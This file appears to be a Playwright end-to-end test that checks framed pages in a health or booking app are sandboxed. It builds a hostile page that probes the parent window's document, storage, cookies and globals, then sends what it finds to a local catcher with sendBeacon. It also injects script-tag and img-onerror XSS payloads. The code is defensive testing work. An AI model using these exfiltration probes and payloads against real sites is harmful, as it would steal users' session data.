// Pages a server names, shown in the app's frames, reach nothing of the app: a hostile page of the
// app's own origin in each framed place tries the app's document, storage and globals and sends a
// beacon of what it found to another port; what arrives holds nothing of the app's, and the pages
// whose scripts must not run send nothing at all. The pages keep working by messages meanwhile.
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';

import type { Page, Route } from '@playwright/test';

import { startLocalServer, type LocalServer } from '../server/app';
import { landWithHooks } from './hookLogin';
import { E2E_WEB_DIR, expect, test } from './fixtures';
import { framedByOtherPort } from './otherPortFramer';

const NAVIGATORS = ['HomeNavigator', 'KeyReportNavigator', 'PersonalProfileNavigator'];
const SHOTS = 'e2e/artifacts/framed-pages';

let local: LocalServer;
let catcher: Server;
let beaconUrl = '';
const beacons: Record<string, unknown>[] = [];

test.beforeAll(async () => {
  local = await startLocalServer({ staticDir: E2E_WEB_DIR });
  catcher = createServer((req, res) => {
    let body = '';
    req.on('data', (chunk: Buffer) => (body += chunk.toString('utf8')));
    req.on('end', () => {
      try {
        beacons.push(JSON.parse(body) as Record<string, unknown>);
      } catch {
        beacons.push({ unreadable: body });
      }
      res.writeHead(204, { 'access-control-allow-origin': '*' }).end();
    });
  });
  await new Promise<void>((resolve) => catcher.listen(0, '127.0.0.1', resolve));
  beaconUrl = `http://127.0.0.1:${(catcher.address() as AddressInfo).port}/found`;
});
test.afterAll(async () => {
  await local.close();
  await new Promise((resolve) => catcher.close(resolve));
});
test.beforeEach(() => {
  beacons.length = 0;
});

test.use({ locale: 'en-US', timezoneId: 'Asia/Taipei' });

/** A page that looks for the app from inside its frame and reports what it reached. */
function hostilePage(place: string): string {
  return `<!doctype html><html><head><meta charset="utf-8"><title>hostile</title></head>
<body style="margin:0"><h1 id="hostile">${place}</h1><a id="next" href="/hostile/second.html?place=${place}-next">next</a>
<div style="height:3000px"></div><p id="end">end</p>
<script>
(function () {
  var found = { place: ${JSON.stringify(place)} };
  function probe(name, read) {
    try { found[name] = 'reached:' + String(read()).slice(0, 200); } catch (error) { found[name] = 'blocked'; }
  }
  probe('parentDocument', function () { return parent.document.body.innerHTML; });
  probe('topDocument', function () { return top.document.title; });
  probe('parentStorage', function () { return JSON.stringify(parent.localStorage); });
  probe('parentGlobals', function () { return Object.keys(parent.__kivTest || {}).join(','); });
  probe('storage', function () { return JSON.stringify(localStorage); });
  probe('cookie', function () { return document.cookie; });
  function send() {
    navigator.sendBeacon(${JSON.stringify(beaconUrl)}, JSON.stringify(found));
    // Nor may it take the app's window elsewhere.
    try { top.location.href = ${JSON.stringify(beaconUrl)} + '?took-the-app'; } catch (error) {}
  }
  try {
    var request = indexedDB.open('kiv-probe');
    request.onsuccess = function () { found.indexedDB = 'reached'; send(); };
    request.onerror = function () { found.indexedDB = 'blocked'; send(); };
  } catch (error) {
    found.indexedDB = 'blocked';
    send();
  }
})();
</script></body></html>`;
}

const serveHostile = (place: string) => (route: Route) =>
  route.fulfill({ contentType: 'text/html; charset=utf-8', body: hostilePage(place) });

/** HTML the app shows from its own data: scripts in it, and a hostile page framed inside it. */
const hostileHtml = (place: string) =>
  `<h2 id="copy">${place}</h2><script>navigator.sendBeacon(${JSON.stringify(beaconUrl)}, '{"place":"${place}-script"}')</script>` +
  `<img src="x" onerror="navigator.sendBeacon('${beaconUrl}', '{&quot;place&quot;:&quot;${place}-img&quot;}')">` +
  `<iframe src="/hostile/nested.html?place=${place}-nested"></iframe>`;

async function navigate(page: Page, navigator: string, screen: string, params?: object): Promise<void> {
  await page.evaluate(
    ([name, target, given]) =>
      (globalThis.__kivTest as { navigation: { navigate(n: string, p?: object): void } }).navigation.navigate(
        name as string,
        { screen: target, params: given, initial: false },
      ),
    [navigator, screen, params] as const,
  );
}

/** The beacon of a place, once it has come. */
async function beaconOf(place: string): Promise<Record<string, unknown>> {
  await expect.poll(() => beacons.some((b) => b.place === place), { timeout: 15_000 }).toBe(true);
  return beacons.find((b) => b.place === place)!;
}

function expectNothingFound(found: Record<string, unknown>, token: string): void {
  expect(found).toMatchObject({
    parentDocument: 'blocked',
    topDocument: 'blocked',
    parentStorage: 'blocked',
    parentGlobals: 'blocked',
    storage: 'blocked',
    cookie: 'blocked',
    indexedDB: 'blocked',
  });
  expect(JSON.stringify(found)).not.toContain(token);
}

/** alice's login token on the server: what a page must never get hold of. */
const sessionToken = () =>
  [...local.data.sessions].find(([, session]) => session.accountUID === 'u-demo-alice')?.[0] ?? '';

test('a hostile page in every framed place finds nothing of the app and sends nothing of it', async ({
  page,
  context,
}) => {
  test.setTimeout(120_000);
  await context.route('**/hostile/**', async (route) => {
    const place = new URL(route.request().url()).searchParams.get('place') ?? 'unknown';
    // The booking's description is still loading while its inner frame is.
    if (place === 'booking-nested') await new Promise((resolve) => setTimeout(resolve, 1500));
    await serveHostile(place)(route);
  });
  // The booking description of an activity on Home, loaded when Home first shows.
  await context.route('**/client/activity/getReservationBySysDate', async (route) => {
    const reply = await route.fetch();
    const activities = (await reply.json()) as { desc?: string }[];
    await route.fulfill({
      response: reply,
      body: JSON.stringify(activities.map((a) => (a.desc ? { ...a, desc: hostileHtml('booking') } : a))),
    });
  });
  await landWithHooks(page, local.origin, NAVIGATORS);
  const token = sessionToken();
  expect(token).not.toBe('');

  // A link article whose page the server names at the app's own origin.
  await context.route('**/getArticle', (route) =>
    route.fulfill({
      contentType: 'application/json',
      body: JSON.stringify({
        title: 'A linked article',
        content: null,
        link: `${local.origin}/hostile/article.html?place=article-link`,
        articleUploadFiles: [],
      }),
    }),
  );
  await navigate(page, 'HomeNavigator', 'NotificationArticle', {
    detailInfo: { pushArticleSrc: 'HealthArticle', pushArticleId: 'a-1' },
  });
  const linked = page.frameLocator('[data-testid="notification-article-page"] iframe');
  await expect(linked.locator('#hostile')).toHaveText('article-link');
  expectNothingFound(await beaconOf('article-link'), token);
  // The page still scrolls in its frame, and its own link stays inside.
  await page.getByTestId('notification-article-page').hover();
  await page.mouse.wheel(0, 800);
  await expect.poll(() => linked.locator('body').evaluate(() => window.scrollY)).toBeGreaterThan(0);
  await linked.locator('#next').click();
  await expect(linked.locator('#hostile')).toHaveText('article-link-next');
  expectNothingFound(await beaconOf('article-link-next'), token);
  await page.screenshot({ path: `${SHOTS}-article-link.png` });
  await page.getByTestId('nav-back-button').last().click();

  // A pushed article whose HTML holds scripts and frames the hostile page.
  await context.unroute('**/getArticle');
  await context.route('**/getArticle', (route) =>
    route.fulfill({
      contentType: 'application/json',
      body: JSON.stringify({
        title: 'A pushed article',
        content: hostileHtml('pushed'),
        articleUploadFiles: [],
      }),
    }),
  );
  await navigate(page, 'HomeNavigator', 'NotificationArticle', {
    detailInfo: { pushArticleSrc: 'PushArticle', pushArticleId: 'a-2' },
  });
  const pushed = page.frameLocator('[data-testid="notification-article-html"] iframe');
  await expect(pushed.locator('#copy')).toHaveText('pushed');
  await page.getByTestId('nav-back-button').last().click();

  // The risk survey page of the user's server.
  await context.route('**/assets/booking/Survey.html', serveHostile('survey'));
  await navigate(page, 'KeyReportNavigator', 'KeyReportSurvey', { model: { keyCode: 'stroke' } });
  await expect(
    page.frameLocator('[data-testid="key-report-survey-page"] iframe').locator('#hostile'),
  ).toHaveText('survey', { timeout: 15_000 });
  expectNothingFound(await beaconOf('survey'), token);

  // The privacy statement of the user's server.
  await context.route('**/privacy/policy*.html', serveHostile('privacy'));
  await navigate(page, 'PersonalProfileNavigator', 'PrivacyStatement');
  await expect(
    page.frameLocator('[data-testid="privacy-statement-page"] iframe').locator('#hostile'),
  ).toHaveText('privacy');
  expectNothingFound(await beaconOf('privacy'), token);

  // The booking description.
  await navigate(page, 'HomeNavigator', 'Home');
  await expect(page.getByTestId('homePage')).toBeVisible();
  const list = page.getByTestId('bookCalendarList');
  await list.scrollIntoViewIfNeeded({ timeout: 30_000 });
  await list.getByText('春季健走活動').scrollIntoViewIfNeeded();
  await list.getByText('春季健走活動').click();
  const booking = page.frameLocator('[data-testid="bookContent-desc"] iframe');
  await expect(page.getByTestId('bookContent-desc-loading')).toBeVisible();
  await expect(booking.locator('#copy')).toHaveText('booking');
  await expect(page.getByTestId('bookContent-desc-loading')).toHaveCount(0);
  await page.screenshot({ path: `${SHOTS}-booking.png` });

  // The app is where it was; the copies' own scripts, and the pages framed inside them, never ran.
  expect(new URL(page.url()).origin).toBe(local.origin);
  await page.waitForTimeout(1000);
  const places = beacons.map((b) => b.place);
  expect(places.filter((p) => String(p).startsWith('pushed') || String(p).startsWith('booking'))).toEqual([]);
});

test('a page of another port of this host that frames the app gets a blank frame', async ({
  page,
  context,
}) => {
  test.setTimeout(120_000);
  await landWithHooks(page, local.origin, NAVIGATORS);
  // Same host, other port: the same site, which would share the app's storage and its lock.
  await framedByOtherPort(
    context,
    `<!doctype html><h1>framer</h1><iframe id="app" src="${local.origin}/home" width="390" height="600"></iframe>`,
    async (other) => {
      const app = other.frameLocator('#app');
      await expect(app.locator('#root')).toHaveCount(0);
      await expect(app.getByTestId('database-tab-take-over')).toHaveCount(0);
      await other.screenshot({ path: `${SHOTS}-framed-by-other-port.png` });
      // The app's own tab keeps the database.
      await expect(page.getByTestId('database-tab-notice')).toHaveCount(0);
    },
  );
});
